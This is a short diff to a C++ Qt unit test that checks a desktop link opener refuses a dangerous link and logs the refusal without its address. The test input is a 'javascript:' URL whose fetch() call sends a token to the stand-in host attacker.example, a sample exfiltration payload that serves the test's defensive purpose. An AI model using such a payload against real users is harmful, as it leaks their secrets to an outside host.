@@ -46,7 +46,7 @@ TEST(Opener, RefusedLinkIsLoggedWithoutItsAddress)
     logged.clear();
     const QtMessageHandler previous = qInstallMessageHandler(
         [](QtMsgType, const QMessageLogContext&, const QString& message) { logged.append(message); });
-    DesktopOpener().open("javascript:fetch('https://attacker.example/?token=Secret1')");
+    EXPECT_FALSE(DesktopOpener().open("javascript:fetch('https://attacker.example/?token=Secret1')"));
     qInstallMessageHandler(previous);
 
     ASSERT_EQ(logged.size(), 1);
